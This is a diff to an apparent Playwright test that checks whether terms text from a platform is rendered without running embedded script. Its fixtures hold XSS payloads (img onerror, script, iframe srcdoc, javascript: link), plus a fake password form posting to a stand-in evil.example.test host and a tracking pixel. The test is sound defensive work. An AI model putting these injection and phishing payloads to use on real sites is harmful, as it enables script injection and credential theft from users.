@@ -52,16 +52,26 @@ test('the terms from the platform show, and back never leaves the page', async (
   expectNoKeyLogged(consoleLines);
 });
 
-test('a legal text carrying script runs none of it', async ({ page, startApp, consoleLines }) => {
+test('a legal text carrying script or a form runs and draws none of it', async ({
+  page,
+  startApp,
+  baseURL,
+  consoleLines,
+}) => {
+  // A platform image that fails to load: kept, so its error handler would run if it survived.
+  const brokenImage = `${baseURL}/uploads/none/missing.png`;
   await openTermsFromSignIn(page, startApp, {
     companies: [COMPANY],
     texts: {
       terms: [
         '<p>Terms with traps.</p>',
-        '<img src="x" onerror="window.__legalTextRan = \'onerror\'">',
+        `<img src="${brokenImage}" onerror="window.__legalTextRan = 'onerror'">`,
         "<script>window.__legalTextRan = 'script'</script>",
         '<iframe srcdoc="<script>parent.__legalTextRan = \'iframe\'</script>"></iframe>',
         '<a href="javascript:void(window.__legalTextRan = \'link\')">a link</a>',
+        '<form action="https://evil.example.test/steal"><p>Confirm your password</p>',
+        '<input type="password" name="password"><button>Confirm</button></form>',
+        '<img src="https://tracker.example.test/pixel.gif" alt="pixel">',
       ].join(''),
     },
   });
@@ -74,7 +84,9 @@ test('a legal text carrying script runs none of it', async ({ page, startApp, co
     .poll(() => text.locator('img').evaluate((img: HTMLImageElement) => img.complete))
     .toBe(true);
   expect(await ran()).toBeNull();
-  await expect(text.locator('script, iframe, [onerror]')).toHaveCount(0);
+  await expect(text.locator('script, iframe, [onerror], form, input, button')).toHaveCount(0);
+  await expect(text.getByText('Confirm your password')).toHaveCount(0);
+  await expect(text.getByRole('img', { name: 'pixel' })).toHaveCount(0);
 
   await text.getByText('a link').click();
   expect(await ran()).toBeNull();
